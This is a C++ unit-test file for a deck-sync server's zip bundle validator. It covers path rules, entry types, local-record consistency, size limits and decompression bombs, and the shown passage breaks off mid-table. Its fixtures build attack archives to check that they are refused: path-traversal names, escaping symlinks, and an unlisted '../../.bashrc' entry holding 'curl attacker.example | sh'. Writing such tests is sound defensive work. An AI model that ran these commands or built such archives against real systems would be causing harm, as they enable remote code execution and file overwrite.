/*
 * Exercises validate_bundle, which takes zip bytes wrapped by bundle_of with a study-history flag,
 * plus a SyncLimits, and returns either deck metadata or an UploadRejection with a kind and an
 * exact detail message. Most tests describe each archive as a list of FixtureEntry values and
 * build all of them in one make_zips call. They then walk the results in the same order as their
 * case table, so each archive must stay paired with its case by index. Coverage runs from accepted
 * shapes from several zip producers, through path, name and entry-type rules and local-record
 * consistency, to damaged archives, limits and decompression bombs.
 */
#include "sync/bundle/bundle_validation.h"

#include <gtest/gtest.h>
#include <zip.h>

#include <algorithm>
#include <cstring>

#include "sync/bundle/content_only_bundle.h"
#include "sync/bundle/zip_memory_writer.h"
#include "sync/bundle/zip_raw_directory.h"
#include "sync/bundle_fixture.h"

namespace feruna {
namespace {

using testing::bundle_of;

using testing::FixtureEntry;
using testing::make_zip;
using testing::Producer;
using Kind = UploadRejection::Kind;
using Strings = std::vector<std::string>;

// Deck text with a version and title header and two prompt/answer cards; the tests expect the
// title "Spanish verbs" and a card count of 2 from it.
const std::string kDeck =
    "deck_version=2\ntitle=Spanish verbs\n:::\nto eat\n---\ncomer\n=1=\nto drink\n---\nbeber\n";

// Builds a deck named Spanish with a sidecar directory holding four audio files in three formats
// and two manifests. Index 5 must stay the "./c.opus" entry, because the producer loop rewrites
// that index by position.
std::vector<FixtureEntry> full_bundle(bool study_history) {
  // Word.MP3 and d.mp3 both count as "mp3", so four audio files yield the three sorted formats
  // mp3, opus and wav, with the upper-case extension folded to lower case.
  std::vector<FixtureEntry> entries = {
      {"Spanish.FERUNA-DECK", kDeck},
      {"Spanish/", ""},
      {"Spanish/Audio/", ""},
      {"Spanish/Audio/Word.MP3", std::string(3000, '\x11')},
      {"Spanish/b.wav", "RIFF", 1, true},
      {"Spanish/./c.opus", "Opus"},
      {"Spanish/d.mp3", "ID3"},
      {"Spanish/sub/AUDIO-MANIFEST.TSV",
       "version\tx\nAudio/Word.MP3\tw\r\n  b.wav \tfoo\nmissing.mp3\tx\nd.mp3\n\t\n"},
      {"Spanish/audio-manifest.tsv", "\xff\tbroken\nb.wav\tagain\n"},
  };
  // The review database is named after the deck stem, and only study-history bundles may carry it;
  // the rejection cases "content with database" and "study history without database" check both
  // directions.
  if (study_history) entries.push_back({"Spanish.reviews.sqlite3", "SQLite format 3"});
  return entries;
}

TEST(ValidateBundle, ExtractsMetadataFromBundlesOfEveryProducer) {
  // Each producer lays out local headers, data descriptors and ZIP64 fields differently, so the
  // same logical bundle is checked across all five.
  for (Producer producer : {Producer::Python, Producer::PythonStream, Producer::InfoZip,
                            Producer::InfoZipStream, Producer::InfoZipZip64}) {
    // Both variants are rebuilt for each producer because index 5 may be renamed for that producer
    // only.
    auto content = full_bundle(false);
    auto study = full_bundle(true);
    // Info-ZIP stores paths as given to it from the file system, which has no "./" in them.
    if (producer != Producer::Python && producer != Producer::PythonStream) {
      content[5].name = study[5].name = "Spanish/c.opus";
    }
    // zips[0] is the content bundle and zips[1] the study bundle, so indexing by the bool at the
    // validate call picks the archive that matches the flag.
    const auto zips = testing::make_zips({content, study}, producer);
    for (bool study_history : {false, true}) {
      // Casting the producer enum to int keeps the trace readable without a printer for Producer.
      SCOPED_TRACE(std::to_string(static_cast<int>(producer)) + (study_history ? " study" : ""));
      // The flag passed to bundle_of must match whether the archive holds a review database, or
      // validation refuses it.
      auto metadata = validate_bundle(bundle_of(zips[study_history], study_history), SyncLimits{});
      ASSERT_TRUE(metadata.ok()) << metadata.error().message();
      EXPECT_EQ(metadata->title(), "Spanish verbs");
      // The deck name is the stem of "Spanish.FERUNA-DECK" with its case kept, while the
      // upper-case extension is still recognised.
      EXPECT_EQ(metadata->deck_name(), "Spanish");
      EXPECT_EQ(metadata->card_count(), 2u);
      EXPECT_EQ(metadata->audio_file_count(), 4u);
      EXPECT_EQ(metadata->managed_audio_file_count(), 2u);
      EXPECT_EQ(metadata->audio_formats(), (Strings{"mp3", "opus", "wav"}));
    }
  }
}

TEST(ValidateBundle, MinimalBundleAndOddButValidShapes) {
  // A 5000-character manifest line that is then marked corrupt, so the manifest cannot be read.
  FixtureEntry broken_manifest{"My Deck/audio-manifest.tsv",
                               std::string(5000, 'x') + "\ta.mp3\t\n"};
  broken_manifest.corrupt = true;
  // Two archives: a deck with no header and no sidecar, and an empty deck beside a deep sidecar
  // tree.
  const auto zips = testing::make_zips({{{"Deck.feruna-deck", "q\n---\na"}},
                                        {{"My Deck/", ""},
                                         {"My Deck/x/y/z/", ""},
                                         {"My Deck/x/y/z/a.mp3", "a"},
                                         broken_manifest,
                                         {"My Deck.feruna-deck", ""}}});
  auto minimal = validate_bundle(bundle_of(zips[0]), SyncLimits{});
  ASSERT_TRUE(minimal.ok()) << minimal.error().message();
  // The deck text has no header, so no title is reported, and "q / --- / a" counts as one card.
  EXPECT_EQ(minimal->title(), std::nullopt);
  EXPECT_EQ(minimal->deck_name(), "Deck");
  EXPECT_EQ(minimal->card_count(), 1u);
  EXPECT_EQ(minimal->audio_file_count(), 0u);
  EXPECT_EQ(minimal->managed_audio_file_count(), 0u);
  EXPECT_TRUE(minimal->audio_formats().empty());

  // An empty deck file, an unreadable manifest (skipped) and a deep sidecar tree.
  auto odd = validate_bundle(bundle_of(zips[1]), SyncLimits{});
  ASSERT_TRUE(odd.ok()) << odd.error().message();
  EXPECT_EQ(odd->deck_name(), "My Deck");
  // An empty deck file is accepted and has zero cards.
  EXPECT_EQ(odd->card_count(), 0u);
  EXPECT_EQ(odd->audio_file_count(), 1u);
  // The only audio file sits three directories down, and the unreadable manifest marks none of it
  // as managed.
  EXPECT_EQ(odd->managed_audio_file_count(), 0u);
}

// One row of the rejection table; study_history defaults to false, so only the database cases set
// it.
struct RejectionCase {
  std::string label;
  std::vector<FixtureEntry> entries;
  Kind kind;
  std::string message;
  bool study_history = false;
};

// Builds an entry under a printable placeholder and then swaps in raw name bytes, for names
// holding NUL or invalid UTF-8. In both uses the placeholder has the same byte length as the raw
// name: 12 and 11 bytes.
FixtureEntry raw_named(std::string placeholder, std::string raw) {
  FixtureEntry entry{std::move(placeholder), "x"};
  entry.raw_name = std::move(raw);
  return entry;
}

// Overrides only the size the archive declares for the entry, so that the declaration can differ
// from the real data.
FixtureEntry with_declared_size(FixtureEntry entry, uint32_t size) {
  entry.declared_size = size;
  return entry;
}

// The expected messages also fix the order of the checks. "x<y/../../z" climbs above the root and
// is reported as unsafe before its "<" component. "x<y/../z" stays inside, so its unsupported
// component is reported first. "Deck/x/../a.mp3" has clean components but is still refused for its
// dot-dot.
TEST(ValidateBundle, RejectsEachRuleWithItsMessage) {
  const FixtureEntry deck{"Deck.feruna-deck", "q\n---\na"};
  const Kind invalid = Kind::InvalidBundle;
  // The duplicate cases compare paths after "//" and "." are folded, and the message names the
  // later entry. "Other.Feruna-Deck" shows the deck extension is matched regardless of case, while
  // "spanish/" beside "Spanish.FERUNA-DECK" shows the stem is not.
  const RejectionCase cases[] = {
      {"empty archive", {}, invalid, "bundle does not contain a root .feruna-deck file"},
      {"empty name", {deck, {"", "x"}}, invalid, "bundle entry names must not be empty"},
      {"backslash",
       {deck, {"Deck\\a.mp3", "x"}},
       invalid,
       "bundle entry uses a backslash path separator: Deck\\a.mp3"},
      {"absolute",
       {deck, {"/Deck/a.mp3", "x"}},
       invalid,
       "bundle entry has an unsafe path: /Deck/a.mp3"},
      {"climbing",
       {deck, {"Deck/../../a.mp3", "x"}},
       invalid,
       "bundle entry has an unsafe path: Deck/../../a.mp3"},
      {"dot first",
       {deck, {"./Deck/a.mp3", "x"}},
       invalid,
       "bundle entry has an unsafe path: ./Deck/a.mp3"},
      {"dot-dot inside",
       {deck, {"Deck/x/../a.mp3", "x"}},
       invalid,
       "bundle entry has an unsafe path: Deck/x/../a.mp3"},
      {"climbing before components",
       {deck, {"x<y/../../z", "x"}},
       invalid,
       "bundle entry has an unsafe path: x<y/../../z"},
      {"component before dot-dot",
       {deck, {"x<y/../z", "x"}},
       invalid,
       "bundle entry contains an unsupported path component: x<y/../z"},
      {"NUL inside a name",
       {deck, raw_named("Deck/aXb.mp3", std::string("Deck/a\0b.mp3", 12))},
       invalid,
       std::string("bundle entry has an unsafe path: Deck/a\0b.mp3", 45)},
      {"invalid UTF-8",
       {deck, raw_named("Deck/XY.mp3", "Deck/\xff\xfe.mp3")},
       invalid,
       "bundle entry is not valid Unicode: Deck/\uFFFD\uFFFD.mp3"},
      {"colon",
       {deck, {"Deck/a:b.mp3", "x"}},
       invalid,
       "bundle entry contains an unsupported path component: Deck/a:b.mp3"},
      {"C0 control",
       {deck, {"Deck/a\x01.mp3", "x"}},
       invalid,
       "bundle entry contains an unsupported path component: Deck/a\x01.mp3"},
      {"C1 control",
       {deck, {"Deck/a\u0085.mp3", "x"}},
       invalid,
       "bundle entry contains an unsupported path component: Deck/a\u0085.mp3"},
      {"duplicate name",
       {deck, {"Deck/a.mp3", "x"}, {"Deck/a.mp3", "y"}},
       invalid,
       "duplicate bundle entry: Deck/a.mp3"},
      {"duplicate path",
       {deck, {"Deck/a.mp3", "x"}, {"Deck//./a.mp3", "y"}},
       invalid,
       "duplicate bundle entry: Deck//./a.mp3"},
      {"file and directory",
       {deck, {"Deck/a", "x"}, {"Deck/a/", ""}},
       invalid,
       "duplicate bundle entry: Deck/a/"},
      {"deck directory", {{"Deck.feruna-deck/", ""}}, invalid, "deck bundle entry is a directory"},
      {"two decks",
       {deck, {"Other.Feruna-Deck", "q\n---\na"}},
       invalid,
       "bundle contains more than one root deck file"},
      {"hidden deck name",
       {{".feruna-deck", "q\n---\na"}},
       invalid,
       "bundle does not contain a root .feruna-deck file"},
      {"nested deck only",
       {{"Deck/", ""}, {"Deck/x.feruna-deck", "q\n---\na"}},
       invalid,
       "bundle does not contain a root .feruna-deck file"},
      {"nested deck",
       {deck, {"Deck/x.feruna-deck", "q\n---\na"}},
       invalid,
       "unexpected bundle entry: Deck/x.feruna-deck"},
      {"review database directory",
       {deck, {"Deck.reviews.sqlite3/", ""}},
       invalid,
       "review database bundle entry is a directory",
       true},
      {"root file", {deck, {"notes.txt", "x"}}, invalid, "unexpected bundle entry: notes.txt"},
      {"other stem's review database",
       {deck, {"Other.reviews.sqlite3", "x"}},
       invalid,
       "unexpected bundle entry: Other.reviews.sqlite3",
       true},
      {"sidecar case",
       {{"Spanish.FERUNA-DECK", "q\n---\na"}, {"spanish/a.mp3", "x"}},
       invalid,
       "unexpected bundle entry: spanish/a.mp3"},
      {"review database case",
       {{"Spanish.FERUNA-DECK", "q\n---\na"}, {"spanish.reviews.sqlite3", "x"}},
       invalid,
       "unexpected bundle entry: spanish.reviews.sqlite3",
       true},
      {"other sidecar file",
       {deck, {"Deck/notes.txt", "x"}},
       invalid,
       "unexpected bundle entry: Deck/notes.txt"},
      {"sidecar root file",
       {deck, {"Deck", "x"}},
       invalid,
       "sidecar root must be a directory: Deck"},
      {"study history without database",
       {deck},
       invalid,
       "study-history bundle does not contain the expected root review database",
       true},
      {"content with database",
       {deck, {"Deck.reviews.sqlite3", "x"}},
       invalid,
       "content-only bundle contains a review database"},
      {"deck not UTF-8",
       {{"Deck.feruna-deck", "q\n---\n\xc3\x28"}},
       invalid,
       "stream did not contain valid UTF-8"},
      {"deck does not parse",
       {{"Deck.feruna-deck", "q\nr\n"}},
       invalid,
       "deck file is invalid: expected `---` after prompt starting on line 1"},
      {"title with a carriage return",
       {{"Deck.feruna-deck", "deck_version=2\ntitle=a\rb\n:::\n"}},
       invalid,
       "title must fit on one line"},
  };
  // All archives are built in one call; zips[i] belongs to cases[i], so the table order must not
  // change between building and checking.
  std::vector<std::vector<FixtureEntry>> archives;
  for (const RejectionCase& c : cases) archives.push_back(c.entries);
  const std::vector<std::string> zips = testing::make_zips(archives);
  for (size_t i = 0; i < zips.size(); ++i) {
    const RejectionCase& c = cases[i];
    SCOPED_TRACE(c.label);
    // The study flag comes from the case, so the database cases are validated as study-history
    // bundles.
    auto result = validate_bundle(bundle_of(zips[i], c.study_history), SyncLimits{});
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error().kind(), c.kind);
    // detail() is compared exactly, including the embedded NUL: its expected string is 45 bytes, a
    // 33-byte prefix plus the 12-byte name.
    EXPECT_EQ(result.error().detail(), c.message);
  }
}

// Sets the external attributes as given; the cases shift a Unix mode into the high 16 bits and
// place DOS attribute bits in the low byte.
FixtureEntry with_attributes(std::string name, uint32_t external_attr) {
  FixtureEntry entry{std::move(name), "x"};
  entry.external_attr = external_attr;
  return entry;
}

// Entries that an unpacking tool would turn into something other than the file or directory
// their name promises: links and devices, a path taken from the local header, a file that
// must also be a directory. Each archive is otherwise a valid content bundle.
TEST(ValidateBundle, RefusesEntriesThatWouldUnpackAsSomethingElse) {
  const FixtureEntry deck{"Deck.feruna-deck", "q\n---\na"};
  // The central name "Deck/xxxxxxxxxxxxxx.mp3" and the local name "../../../local_slip.mp3" are
  // both 23 bytes, so only the name bytes differ and the record layout stays the same.
  FixtureEntry slip{"Deck/xxxxxxxxxxxxxx.mp3", "x"};
  slip.local_name = "../../../local_slip.mp3";
  // A zero-length entry stored as a symbolic link; it is built with the InfoZip producer, as its
  // case label says.
  FixtureEntry zip_link{"Deck/link.mp3", ""};
  zip_link.symlink_target = "../../../escaped_target";
  struct Case {
    std::string label;
    std::vector<FixtureEntry> entries;
    Producer producer;
    std::string message;  // empty: accepted
  };
  // The three accepted rows at the end check that ordinary attributes still pass. They are a DOS
  // archive bit with no Unix mode, a regular file mode, and a directory mode with the DOS
  // directory bit 0x10.
  const Case cases[] = {
      {"symbolic link mode",
       {deck, with_attributes("Deck/link.mp3", 0120777u << 16)},
       Producer::Python,
       "bundle entry is not a regular file or directory: Deck/link.mp3"},
      {"symbolic link stored by zip -y",
       {deck, {"Deck/", ""}, zip_link},
       Producer::InfoZip,
       "bundle entry is not a regular file or directory: Deck/link.mp3"},
      {"named pipe",
       {deck, with_attributes("Deck/a.mp3", 010644u << 16)},
       Producer::Python,
       "bundle entry is not a regular file or directory: Deck/a.mp3"},
      {"character device",
       {deck, with_attributes("Deck/a.mp3", 020644u << 16)},
       Producer::Python,
       "bundle entry is not a regular file or directory: Deck/a.mp3"},
      {"socket",
       {deck, with_attributes("Deck/a.mp3", 0140644u << 16)},
       Producer::Python,
       "bundle entry is not a regular file or directory: Deck/a.mp3"},
      {"local header names another path",
       {deck, slip},
       Producer::Python,
       "bundle entry has a different name in its local header: Deck/xxxxxxxxxxxxxx.mp3"},
      {"file used as a directory",
       {deck, {"Deck/a.mp3", "x"}, {"Deck/a.mp3/b.mp3", "y"}},
       Producer::Python,
       "bundle entry is both a file and a directory: Deck/a.mp3"},
      {"file after its use as a directory",
       {deck, {"Deck/a.mp3/b.mp3", "y"}, {"Deck//a.mp3", "x"}},
       Producer::Python,
       "bundle entry is both a file and a directory: Deck//a.mp3"},
      {"file used as a directory by a directory entry",
       {deck, {"Deck/a.mp3", "x"}, {"Deck/a.mp3/sub/", ""}},
       Producer::Python,
       "bundle entry is both a file and a directory: Deck/a.mp3"},
      {"no Unix mode, DOS archive bit",
       {deck, with_attributes("Deck/a.mp3", 0x20)},
       Producer::Python,
       ""},
      {"regular file mode",
       {deck, with_attributes("Deck/a.mp3", 0100600u << 16)},
       Producer::Python,
       ""},
      {"directory mode",
       {deck, with_attributes("Deck/", (040700u << 16) | 0x10)},
       Producer::Python,
       ""},
  };
  // Cases are split by producer because make_zips builds each batch with one producer, and each
  // batch keeps its cases in table order.
  std::vector<std::vector<FixtureEntry>> by_python, by_infozip;
  for (const Case& c : cases) {
    (c.producer == Producer::Python ? by_python : by_infozip).push_back(c.entries);
  }
  const auto python_zips = testing::make_zips(by_python);
  const auto infozip_zips = testing::make_zips(by_infozip, Producer::InfoZip);
  // Two cursors walk the two batches in the same order the cases were pushed, so every case finds
  // its own archive.
  size_t python_next = 0, infozip_next = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    // The cursor is advanced here for every case, accepted or not, so the pairing stays aligned.
    const std::string& zip =
        c.producer == Producer::Python ? python_zips[python_next++] : infozip_zips[infozip_next++];
    auto result = validate_bundle(bundle_of(zip), SyncLimits{});
    if (c.message.empty()) {
      EXPECT_TRUE(result.ok()) << result.error().message();
      continue;
    }
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error().kind(), Kind::InvalidBundle);
    EXPECT_EQ(result.error().detail(), c.message);
  }
}

// An entry written as a local record but left out of the central directory. The default name
// climbs out of the extraction root, so a streaming unpacker would act on it although the
// directory never lists it.
FixtureEntry hidden_record(std::string name = "../../.bashrc") {
  FixtureEntry entry{std::move(name), "curl attacker.example | sh\n"};
  entry.unlisted = true;
  return entry;
}

// Copies a const fixture, applies one mutation to the copy and returns it, so case rows can state
// their variant inline.
template <typename Change>
FixtureEntry changed(FixtureEntry entry, Change change) {
  change(entry);
  return entry;
}

// A streaming unpacker reads the local records in file order and never the directory, so
// every byte before the directory must belong to a listed entry whose local header (and data
// descriptor) says what its directory record says. Each refused archive is otherwise a valid
// content bundle.
TEST(ValidateBundle, LocalRecordsAreExactlyTheListedEntries) {
  const FixtureEntry deck{"Deck.feruna-deck", "q\n---\na"};
  const FixtureEntry audio{"Deck/a.mp3", std::string(300, 'a')};
  const FixtureEntry stored{"Deck/b.wav", "RIFF", 1, true};
  // Returns a mutation that overrides one named field in the entry's local header only, leaving
  // the central directory record as built.
  const auto local = [](std::string field, uint64_t value) {
    return [field, value](FixtureEntry& e) { e.local_fields[field] = value; };
  };
  // Returns a mutation that overrides one named field in the entry's data descriptor only.
  const auto in_descriptor = [](std::string field, uint64_t value) {
    return [field, value](FixtureEntry& e) { e.descriptor_fields[field] = value; };
  };
  const auto zip64 = [](FixtureEntry& e) { e.zip64 = true; };
  struct Case {
    std::string label;
    std::vector<FixtureEntry> entries;
    Producer producer;
    std::string message;  // empty: accepted
  };
  // Accepted rows at the end show that ZIP64 extra fields, mixed 32- and 64-bit descriptors and
  // Info-ZIP streaming layouts are not mistaken for tampering.
  const Case cases[] = {
      {"hidden record between entries",
       {deck, hidden_record(), audio},
       Producer::Python,
       "bundle has unlisted data before entry: Deck/a.mp3"},
      {"hidden record in front",
       {hidden_record(), deck, audio},
       Producer::Python,
       "bundle has unlisted data before entry: Deck.feruna-deck"},
      {"hidden record after the last entry",
       {deck, audio, hidden_record()},
       Producer::Python,
       "bundle has unlisted data before its directory"},
      {"hidden records among data descriptors",
       {deck, hidden_record(), audio, hidden_record("../x")},
       Producer::PythonStream,
       "bundle has unlisted data before entry: Deck/a.mp3"},
      {"self-extractor stub, offsets adjusted",
       {changed(deck, [](FixtureEntry& e) { e.sfx_stub = std::string("MZ\x90\0stub", 8); }), audio},
       Producer::InfoZip,
       "bundle has unlisted data before entry: Deck.feruna-deck"},
      {"gap",
       {deck, changed(audio, [](FixtureEntry& e) { e.before = std::string(16, '\0'); }), stored},
       Producer::Python,
       "bundle has unlisted data before entry: Deck/a.mp3"},
      {"data running into the next record",
       {deck, changed(stored, [](FixtureEntry& e) { e.compressed_size_delta = 4; }), audio},
       Producer::Python,
       "bundle entry overlaps the entry before it: Deck/a.mp3"},
      {"data running into the directory",
       {deck, changed(stored, [](FixtureEntry& e) { e.compressed_size_delta = 4; })},
       Producer::Python,
       "bundle entry overlaps the directory: Deck/b.wav"},
      {"flags",
       {deck, changed(audio, local("flags", 0x0800))},
       Producer::Python,
       "bundle entry has different flags in its local header: Deck/a.mp3"},
      {"method",
       {deck, changed(audio, local("method", 0))},
       Producer::Python,
       "bundle entry has a different compression method in its local header: Deck/a.mp3"},
      {"CRC-32",
       {deck, changed(stored, local("crc", 0x12345678))},
       Producer::Python,
       "bundle entry has a different CRC-32 in its local header: Deck/b.wav"},
      {"compressed size",
       {deck, changed(audio, local("compressed_size", 1))},
       Producer::Python,
       "bundle entry has a different compressed size in its local header: Deck/a.mp3"},
      {"uncompressed size",
       {deck, changed(audio, local("uncompressed_size", 3000))},
       Producer::Python,
       "bundle entry has a different uncompressed size in its local header: Deck/a.mp3"},
      {"ZIP64 uncompressed size",
       {deck, changed(changed(audio, zip64), local("zip64_uncompressed_size", 3000))},
       Producer::Python,
       "bundle entry has a different uncompressed size in its local header: Deck/a.mp3"},
      {"deferred size that is neither zero nor true",
       {deck, changed(audio, local("uncompressed_size", 299))},
       Producer::PythonStream,
       "bundle entry has a different uncompressed size in its local header: Deck/a.mp3"},
      {"descriptor CRC-32",
       {deck, changed(audio, in_descriptor("crc", 7))},
       Producer::PythonStream,
       "bundle entry has a different CRC-32 in its data descriptor: Deck/a.mp3"},
      {"descriptor compressed size",
       {deck, changed(stored, in_descriptor("compressed_size", 5))},
       Producer::PythonStream,
       "bundle entry has a different compressed size in its data descriptor: Deck/b.wav"},
      {"64-bit descriptor uncompressed size",
       {deck, changed(changed(audio, zip64), in_descriptor("uncompressed_size", 1ull << 32))},
       Producer::PythonStream,
       "bundle entry has a different uncompressed size in its data descriptor: Deck/a.mp3"},
      {"ZIP64 extra fields",
       {changed(deck, zip64), audio, changed(stored, zip64)},
       Producer::Python,
       ""},
      {"32- and 64-bit data descriptors",
       {deck, changed(audio, zip64), stored},
       Producer::PythonStream,
       ""},
      {"Info-ZIP data descriptors", {deck, {"Deck/", ""}, audio}, Producer::InfoZipStream, ""},
      {"Info-ZIP ZIP64", {deck, {"Deck/", ""}, audio}, Producer::InfoZipZip64, ""},
  };
  std::vector<std::pair<Producer, std::vector<FixtureEntry>>> archives;
  for (const Case& c : cases) archives.emplace_back(c.producer, c.entries);
  // make_zips_of takes a producer per archive, so one call builds this mixed table in order.
  const std::vector<std::string> zips = testing::make_zips_of(archives);
  for (size_t i = 0; i < zips.size(); ++i) {
    const Case& c = cases[i];
    SCOPED_TRACE(c.label);
    auto result = validate_bundle(bundle_of(zips[i]), SyncLimits{});
    if (c.message.empty()) {
      EXPECT_TRUE(result.ok()) << result.error().message();
      continue;
    }
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error().kind(), Kind::InvalidBundle);
    EXPECT_EQ(result.error().detail(), c.message);
  }
}

// Data whose size libzip learns only by reading it; libzip then gives the local header a
// ZIP64 extra field, in case the data turns out large.
struct UnsizedData {
  // The bytes handed out by read_unsized.
  std::string data;
  // Read cursor into data; OPEN resets it to 0, so a reopened source starts from the beginning.
  size_t at = 0;
};

// libzip source callback. STAT reports a stat that zip_stat_init leaves with no valid fields, so
// libzip learns the size only by reading. READ copies at most the bytes left: with 500 bytes, one
// read of 8192 returns 500 and the next returns 0, which ends the data. FREE deletes the state, so
// the UnsizedData allocated by the caller belongs to the source from creation on. Commands not
// handled explicitly, CLOSE included, return 0.
zip_int64_t read_unsized(void* state, void* out, zip_uint64_t length, zip_source_cmd_t command) {
  auto* source = static_cast<UnsizedData*>(state);
  switch (command) {
    case ZIP_SOURCE_OPEN:
      source->at = 0;
      return 0;
    case ZIP_SOURCE_READ: {
      const size_t count = std::min<size_t>(length, source->data.size() - source->at);
      std::memcpy(out, source->data.data() + source->at, count);
      source->at += count;
      return static_cast<zip_int64_t>(count);
    }
    case ZIP_SOURCE_STAT:
      zip_stat_init(static_cast<zip_stat_t*>(out));
      return sizeof(zip_stat_t);
    case ZIP_SOURCE_FREE:
      delete source;
      return 0;
    case ZIP_SOURCE_SUPPORTS:
      // The bitmap lists CLOSE and ERROR as supported although they fall through to the default
      // branch and return 0.
      return zip_source_make_command_bitmap(ZIP_SOURCE_OPEN, ZIP_SOURCE_READ, ZIP_SOURCE_CLOSE,
                                            ZIP_SOURCE_STAT, ZIP_SOURCE_ERROR, ZIP_SOURCE_FREE, -1);
    default:
      return 0;
  }
}

TEST(ValidateBundle, ArchivesOfLibzipAndOfTheServerItselfAreAccepted) {
  // The central directory is later expected to hold exactly four entries in this add order, so
  // entries[2] is the unsized file.
  auto writer = ZipMemoryWriter::create(1 << 16).value();
  ASSERT_TRUE(writer.add_bytes("Deck.feruna-deck", kDeck).ok());
  ASSERT_TRUE(writer.add_directory("Deck/").ok());
  zip_source_t* unsized =
      zip_source_function_create(read_unsized, new UnsizedData{std::string(500, 'u')}, nullptr);
  ASSERT_NE(unsized, nullptr);
  ASSERT_TRUE(writer.add_file("Deck/unsized.mp3", unsized).ok());
  ASSERT_TRUE(writer.add_bytes("Deck/a.mp3", "ID3").ok());
  const std::string libzip = writer.finish().value();
  // Reads the finished archive back to confirm that libzip really wrote the ZIP64 local extra
  // field before asking the validator to accept it.
  const auto directory = zip_central_directory(libzip);
  ASSERT_TRUE(directory && directory->entries.size() == 4);
  EXPECT_TRUE(zip_local_header(libzip, directory->entries[2].local_header_offset)->zip64);
  auto from_libzip = validate_bundle(bundle_of(libzip), SyncLimits{});
  ASSERT_TRUE(from_libzip.ok()) << from_libzip.error().message();
  // Both .mp3 entries count as audio, including the one whose size was unknown when it was
  // written.
  EXPECT_EQ(from_libzip->audio_file_count(), 2u);

  // A content-only bundle derived by the server from a study-history bundle must pass the server's
  // own validation; it keeps all four audio files.
  const auto derived =
      derive_content_only_bundle(bundle_of(make_zip(full_bundle(true)), true)).value();
  auto from_server = validate_bundle(derived, SyncLimits{});
  ASSERT_TRUE(from_server.ok()) << from_server.error().message();
  EXPECT_EQ(from_server->audio_file_count(), 4u);
}

TEST(ValidateBundle, DamagedArchivesAreInvalidBundles) {
  struct Case {
    std::string label;
    std::string bytes;
    std::string message;
  };
  // The third and fourth fields are 400 and 400 with true; the deflated and stored variants differ
  // only in that fourth field, and each gets one corrupted byte.
  FixtureEntry flipped_deflated{"Deck.feruna-deck", "q\n---\na\n===\n", 400};
  flipped_deflated.corrupt = true;
  FixtureEntry flipped_stored{"Deck.feruna-deck", "q\n---\na\n===\n", 400, true};
  flipped_stored.corrupt = true;
  const auto zips =
      testing::make_zips({{flipped_deflated}, {flipped_stored}, {{"Deck.feruna-deck", "q"}}});
  // A valid archive used as the source of the truncated case.
  const std::string& good = zips[2];
  const Case cases[] = {
      {"garbage", "this is not a zip archive", "bundle is not a zip file: Not a zip archive"},
      {"truncated", good.substr(0, good.size() - 10),
       "bundle is not a zip file: Not a zip archive"},
      {"flipped byte in deflated deck data", zips[0], "Zlib error: data error"},
      {"flipped byte in stored deck data", zips[1], "CRC error"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    auto result = validate_bundle(bundle_of(c.bytes), SyncLimits{});
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error().kind(), Kind::InvalidBundle);
    EXPECT_EQ(result.error().detail(), c.message);
  }
}

TEST(ValidateBundle, LimitsPassAtTheirValueAndRefuseOneMore) {
  const std::string deck_text = "q\n---\na\n";
  const std::string bytes =
      make_zip({{"Deck.feruna-deck", deck_text}, {"Deck/", ""}, {"Deck/a.mp3", "0123456789"}});
  // 8 deck bytes plus 10 audio bytes give 18; the directory entry adds nothing to the expanded
  // size.
  const uint64_t expanded = deck_text.size() + 10;
  struct Case {
    SyncLimits limits;
    std::string message;  // empty: accepted
  };
  // Sets one SyncLimits field through a pointer to member and leaves the rest at their defaults,
  // so each row tests one limit alone.
  const auto limits = [](auto field, uint64_t value) {
    SyncLimits l;
    l.*field = value;
    return l;
  };
  // Each limit is tried at the exact value, which must pass, and at one less, which must be
  // refused. That pins every comparison as "greater than" rather than "at least".
  const Case cases[] = {
      {limits(&SyncLimits::max_bundle_bytes, bytes.size()), ""},
      {limits(&SyncLimits::max_bundle_bytes, bytes.size() - 1),
       "bundle is " + std::to_string(bytes.size()) + " bytes, limit is " +
           std::to_string(bytes.size() - 1) + " bytes"},
      {limits(&SyncLimits::max_bundle_entries, 3), ""},
      {limits(&SyncLimits::max_bundle_entries, 2), "bundle contains 3 entries, limit is 2"},
      {limits(&SyncLimits::max_bundle_expanded_bytes, expanded), ""},
      {limits(&SyncLimits::max_bundle_expanded_bytes, expanded - 1),
       "bundle expands to more than " + std::to_string(expanded - 1) + " bytes"},
      {limits(&SyncLimits::max_deck_file_bytes, deck_text.size()), ""},
      {limits(&SyncLimits::max_deck_file_bytes, deck_text.size() - 1),
       "deck file is 8 bytes, limit is 7 bytes"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.message);
    auto result = validate_bundle(bundle_of(bytes), c.limits);
    if (c.message.empty()) {
      EXPECT_TRUE(result.ok()) << result.error().message();
    } else {
      ASSERT_FALSE(result.ok());
      // Every limit refusal has the QuotaExceeded kind, not InvalidBundle.
      EXPECT_EQ(result.error().kind(), Kind::QuotaExceeded);
      EXPECT_EQ(result.error().detail(), c.message);
    }
  }
}

// Decompression bombs: sizes that lie in either direction are caught without reading more than
// the limits allow, and audio data is never decompressed at all.
TEST(ValidateBundle, ZipBombShapes) {
  const std::string datum = "q\n---\na\n===\n";
  // The default deck file limit, as the expected messages confirm.
  const uint64_t deck_limit = 52428800;
  // 52428800 / 12 = 4369066, plus 1000 gives 4370066 repeats, or 52440792 bytes: 11992 bytes past
  // the deck limit.
  const uint64_t bomb_repeat = deck_limit / datum.size() + 1000;
  struct Case {
    std::string label;
    std::vector<FixtureEntry> entries;
    std::string message;  // empty: accepted
  };
  // A declared 0xFFFFFFFE bytes trips the default expanded-bytes limit of 1073741824 before the
  // deck limit. A declared 60000000 stays under that limit but over the deck limit.
  const Case cases[] = {
      {"deck file declaring 4 GiB - 2",
       {with_declared_size({"Deck.feruna-deck", datum}, 0xFFFFFFFEu)},
       "bundle expands to more than 1073741824 bytes"},
      {"deck file declaring 60 MB",
       {with_declared_size({"Deck.feruna-deck", datum}, 60000000)},
       "deck file is 60000000 bytes, limit is 52428800 bytes"},
      {"deck file lying about its 50 MB",
       {with_declared_size({"Deck.feruna-deck", datum, bomb_repeat}, 12)},
       "deck file expands beyond 52428800 bytes"},
      {"audio file lying about its 200 MB",
       {{"Deck.feruna-deck", datum},
